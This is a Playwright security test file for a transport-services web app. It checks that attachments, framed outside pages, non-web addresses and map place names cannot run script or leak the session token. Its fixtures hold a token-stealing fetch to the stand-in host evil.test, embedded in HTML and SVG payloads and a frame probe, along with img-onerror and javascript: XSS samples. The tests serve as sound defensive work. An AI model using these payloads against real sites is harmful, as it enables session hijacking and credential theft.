// Content from the service never runs as the app: attachments, framed pages and map labels
// carrying script run nothing, and the token goes to no other address.
import type { Page } from '@playwright/test'
import { test, expect } from './fixtures'

const HOME = '.page-host[data-route="pages/home/index"]'
const LIST = '.page-host[data-route="pages/home/notice/index"]'
const DETAIL = '.page-host[data-route="pages/home/notice/detail"]'
const ATTACHMENT = '/admin/sys-file/yft/notice-safety-rules.txt'
const STEAL = `window.__pwned = 1; try { fetch('http://evil.test/?t=' + encodeURIComponent(localStorage.getItem('yft:Authorization'))) } catch (e) {}`

/** Every request the page or its popups send outside the stand-in. */
function outsideRequests(page: Page, origin: string): string[] {
  const urls: string[] = []
  const watch = (p: Page) => p.on('request', (r) => !r.url().startsWith(origin) && !r.url().startsWith('blob:') && !r.url().startsWith('data:') && urls.push(r.url()))
  watch(page)
  page.context().on('page', watch)
  return urls
}

async function pwnedAnywhere(page: Page): Promise<boolean> {
  for (const p of page.context().pages()) {
    for (const f of p.frames()) if (await f.evaluate(() => (window as any).__pwned === 1).catch(() => false)) return true
  }
  return false
}

test.describe('attachments', () => {
  for (const [kind, type, body] of [
    ['HTML', 'text/html; charset=utf-8', `<!doctype html><script>${STEAL}</script>`],
    ['SVG', 'image/svg+xml', `<svg xmlns="http://www.w3.org/2000/svg" onload="${STEAL.replace(/"/g, '&quot;')}"><script>${STEAL}</script></svg>`],
  ] as const) {
    test(`an ${kind} attachment with script is downloaded, never opened as a page of the app`, async ({ app, page }) => {
      const outside = outsideRequests(page, app.origin)
      await app.signIn()
      await app.open()
      const session = () => page.evaluate(() => [localStorage.getItem('yft:Authorization'), localStorage.getItem('yft:userInfo')])
      const before = await session()
      // The notice list is handed over from the home tab's answer.
    await expect(page.locator(`${HOME} .van-notice-bar__content`)).not.toHaveText('暂无公告')
    await page.locator(`${HOME} .notice-more`).click()
      await page.locator(`${LIST} .card[data-id="504"]`).click()
      await app.fault({ path: ATTACHMENT, text: body, type })
      let popups = 0
      page.context().on('page', () => popups++)
      const [download] = await Promise.all([page.waitForEvent('download'), page.locator(`${DETAIL} .download`).click()])
      expect(download.suggestedFilename()).toMatch(/\.txt$/)
      await page.waitForTimeout(300)
      expect(popups).toBe(0)
      expect(await pwnedAnywhere(page)).toBe(false)
      expect(outside).toEqual([])
      expect(await session()).toEqual(before)
    })
  }

  test('a plain-text attachment still opens in the browser as text', async ({ app, page }) => {
    await app.signIn()
    await app.open()
    // The notice list is handed over from the home tab's answer.
    await expect(page.locator(`${HOME} .van-notice-bar__content`)).not.toHaveText('暂无公告')
    await page.locator(`${HOME} .notice-more`).click()
    await page.locator(`${LIST} .card[data-id="504"]`).click()
    const [doc] = await Promise.all([page.waitForEvent('popup'), page.locator(`${DETAIL} .download`).click()])
    await doc.waitForLoadState()
    expect(await doc.evaluate(() => document.contentType)).toBe('text/plain')
    await expect(doc.locator('body')).toContainText('道路运输安全管理制度')
  })
})

// A page of the app's origin that tries the app's storage and window, then reports by title.
const LANDING = '/web/landing'
const PROBE = `<!doctype html><script>
  let own = 'readable'
  try { localStorage.getItem('x') } catch (e) { own = 'blocked' }
  let app = 'readable'
  try { parent.localStorage.getItem('yft:Authorization'); parent.__pwned = 1 } catch (e) { app = 'blocked' }
  ${STEAL}
  parent.postMessage({ type: 'setTitle', title: own + '/' + app }, '*')
</script>`
const HTML = 'text/html; charset=utf-8'

test.describe('in-app web page', () => {
  const route = (url: string) => `pages/webview/index?info=${encodeURIComponent(JSON.stringify({ url }))}`

  // How an outside page moves its frame to the app's origin, and whether the app's origin still
  // refuses to be framed (off: the frame's sandbox stands alone).
  for (const [move, refusal] of [
    ['by script', 'on'],
    ['by a 302', 'on'],
    ['by script', 'off'],
    ['by a 302', 'off'],
  ] as const) {
    test(`an outside page that moves its frame to the app's origin ${move} cannot reach the token or the app's window (refusal to be framed ${refusal})`, async ({ app, page }) => {
      const outside = outsideRequests(page, app.origin)
      await app.signIn()
      if (refusal === 'off') await app.settings({ allowFraming: true })
      const target = app.origin + LANDING
      const next = move === 'by script' ? target : app.outsideOrigin + '/site/jump'
      await app.fault([
        { path: '/site/start', type: 'text/html; charset=utf-8', text: `<!doctype html><script>parent.postMessage({ type: 'setTitle', title: '外站' }, '*'); setTimeout(() => (location.href = ${JSON.stringify(next)}), 200)</script>` },
        { path: '/site/jump', status: 302, text: '', headers: { Location: target } },
        { path: LANDING, type: 'text/html; charset=utf-8', text: PROBE },
      ])
      await app.open(route(app.outsideOrigin + '/site/start'))
      const token = await page.evaluate(() => localStorage.getItem('yft:Authorization'))
      // The outside page runs its own script first, then its frame reaches the app's origin.
      await expect.poll(async () => (await app.journal(LANDING)).length).toBe(1)
      if (refusal === 'off') await expect(page.locator('.navbar-title')).toHaveText('blocked/blocked')
      else {
        await expect.poll(() => page.frames().at(-1)?.url()).not.toContain(LANDING)
        await expect(page.locator('.navbar-title')).toHaveText('外站')
      }
      expect(await page.evaluate(() => (window as any).__pwned)).toBeUndefined()
      expect(await page.evaluate(() => localStorage.getItem('yft:Authorization'))).toBe(token)
      expect(outside.filter((u) => !u.startsWith(app.outsideOrigin))).toEqual([])
    })
  }
  test('an outside page puts no file in the downloads, by script or by a tap on its link', async ({ app, page }) => {
    const downloads: string[] = []
    page.on('download', (d) => downloads.push(d.url()))
    await app.signIn()
    await app.fault([
      {
        path: '/site/files',
        type: HTML,
        text: `<!doctype html><a id="f" href="/site/file.bin" download style="display:block;height:300px">下载</a><script>parent.postMessage({ type: 'setTitle', title: '文件' }, '*'); setTimeout(() => document.getElementById('f').click(), 100)</script>`,
      },
      { path: '/site/file.bin', type: 'application/octet-stream', text: 'x', headers: { 'Content-Disposition': 'attachment; filename=file.bin' } },
    ])
    await app.open(route(app.outsideOrigin + '/site/files'))
    await expect(page.locator('.navbar-title')).toHaveText('文件')
    await expect(page.locator('.enter-shield')).toBeHidden()
    await page.frameLocator('iframe.wv-frame').locator('#f').click()
    // The file was asked for (by the script's click or the tap); it is not in the downloads.
    await expect.poll(async () => (await app.journal('/site/file.bin')).length).toBeGreaterThan(0)
    expect(downloads).toEqual([])
  })
})

test.describe('openers of the in-app web page', () => {
  const INDUSTRY = '.page-host[data-route="pages/home/industry-navigation/index"]'
  const frame = (page: Page) => page.frameLocator('iframe.wv-frame')

  test('each seeded industry entry opens its page in the frame under its title; the entry that asks for screening is screened', async ({ app, page }) => {
    await app.signIn()
    await app.open('pages/home/industry-navigation/index')
    for (const title of ['网上服务大厅', '交通法规查询', '实时路况', '气象预警']) {
      await page.locator(`${INDUSTRY} .entry`, { hasText: title }).click()
      await expect(app.top().locator('.navbar-title')).toHaveText(title)
      await expect(frame(page).locator('h2')).toHaveText(title)
      await expect(page.getByText('将要访问')).toHaveCount(0)
      if (title === '网上服务大厅') await page.screenshot({ path: 'test-results/industry-entry-framed.png' })
      await page.goBack()
      await expect(page.locator(INDUSTRY)).toBeVisible()
    }
    await page.locator(`${INDUSTRY} .entry`, { hasText: '货运信息' }).click()
    await expect(page.locator('.wv-warn-url')).toHaveText('https://freight.example.com/#/list?type=1&page=2')
    await expect(page.locator('iframe')).toHaveCount(0)
  })

  test('an https live lesson opens its room in the frame under its title', async ({ app, page }) => {
    await app.signIn()
    await app.fault([
      { path: '/admin/stulive/page', body: { code: 0, msg: null, data: { records: [{ id: 'l-1', title: '安全驾驶直播课', link: 'https://live.example/web/room' }] } } },
      { path: '/web/room', type: HTML, text: '<!doctype html><h2>直播间</h2>' },
    ])
    // The stand-in speaks plain HTTP: its outside origin answers for the https room.
    await page.route('https://live.example/**', async (r) => r.fulfill({ response: await page.request.get(app.outsideOrigin + new URL(r.request().url()).pathname) }))
    await app.open('pages/learning-center/live/index')
    await page.getByRole('button', { name: '参与直播' }).click()
    await expect(app.top().locator('.navbar-title')).toHaveText('安全驾驶直播课')
    await expect(frame(page).locator('h2')).toHaveText('直播间')
    await expect(page.getByText('将要访问')).toHaveCount(0)
    await page.screenshot({ path: 'test-results/live-lesson-framed.png' })
  })

  // A page opened unscreened that moves its frame to the app's origin still runs in an opaque
  // origin there (the app's refusal to be framed is lifted to show it).
  test("an industry entry's page that moves its frame to the app's origin reads nothing there", async ({ app, page }) => {
    const outside = outsideRequests(page, app.origin)
    await app.signIn()
    await app.settings({ allowFraming: true })
    await app.fault([
      { path: '/admin/appindustrygps/all', body: { code: 0, msg: null, data: [{ id: 9, title: '外站', children: [{ title: '入口', icon: 'gov.png', url: app.outsideOrigin + '/site/start' }] }] } },
      { path: '/site/start', type: HTML, text: `<!doctype html><h2>入口页</h2><script>setTimeout(() => (location.href = ${JSON.stringify(app.origin + LANDING)}), 400)</script>` },
      { path: LANDING, type: HTML, text: PROBE },
    ])
    await app.open('pages/home/industry-navigation/index')
    await page.locator('.entry', { hasText: '入口' }).click()
    await expect(app.top().locator('.navbar-title')).toHaveText('入口')
    await expect(frame(page).locator('h2')).toHaveText('入口页')
    const token = await page.evaluate(() => localStorage.getItem('yft:Authorization'))
    await expect(app.top().locator('.navbar-title')).toHaveText('blocked/blocked')
    expect(await page.evaluate(() => (window as any).__pwned)).toBeUndefined()
    expect(await page.evaluate(() => localStorage.getItem('yft:Authorization'))).toBe(token)
    expect(outside.filter((u) => !u.startsWith(app.outsideOrigin))).toEqual([])
  })

  // Only web addresses are ever framed: anything else gets the warning, without the browser button.
  for (const [opener, addr] of [
    ['an industry-navigation entry', 'javascript:parent.__pwned=1'],
    ['a live lesson', 'https:evil.example/room'],
  ] as const) {
    test(`${opener} with the address ${addr} is not framed`, async ({ app, page }) => {
      await app.signIn()
      if (opener === 'a live lesson') {
        await app.fault({ path: '/admin/stulive/page', body: { code: 0, msg: null, data: { records: [{ id: 'l-x', title: '直播', link: addr }] } } })
        await app.open('pages/learning-center/live/index')
        await page.getByRole('button', { name: '参与直播' }).click()
      } else {
        await app.fault({ path: '/admin/appindustrygps/all', body: { code: 0, msg: null, data: [{ id: 9, title: '外站', children: [{ title: '入口', icon: 'gov.png', url: addr }] }] } })
        await app.open('pages/home/industry-navigation/index')
        await page.locator('.entry', { hasText: '入口' }).click()
      }
      await expect(page.locator('.wv-warn-url')).toHaveText(addr)
      await expect(page.getByRole('button', { name: '继续使用浏览器访问' })).toHaveCount(0)
      await expect(page.locator('iframe')).toHaveCount(0)
      expect(await page.evaluate(() => (window as any).__pwned)).toBeUndefined()
    })
  }
})

test.describe('map labels', () => {
  test.use({ permissions: ['geolocation'], geolocation: { latitude: 29.56, longitude: 106.55 } })

  test('a nearby place named with markup shows that text literally, in its tooltip and its row', async ({ app, page }) => {
    const name = `<img src=x onerror="window.__pwned=1">`
    await app.signIn()
    await app.fault({ path: '/maps/baidu/place/search', times: 5, body: { status: 0, message: 'ok', results: [{ uid: 'p1', name, location: { lat: 29.565, lng: 106.5572 }, address: '<b>民族路</b>' }] } })
    await app.open('pages/home/driving-surround/index')
    await page.locator('.tile[data-name="加油站"]').click()
    const detail = '.page-host[data-route="pages/home/driving-surround/map-detail/index"]'
    await expect(page.locator(`${detail} .row-name`)).toHaveText(name)
    await page.locator(`${detail} .nearby-marker`).first().hover({ force: true })
    await expect(page.locator('.map-text-tooltip')).toHaveText(name)
    expect(await page.locator(`${detail} img[src="x"]`).count()).toBe(0)
    expect(await page.evaluate(() => (window as any).__pwned)).toBeUndefined()
  })
})
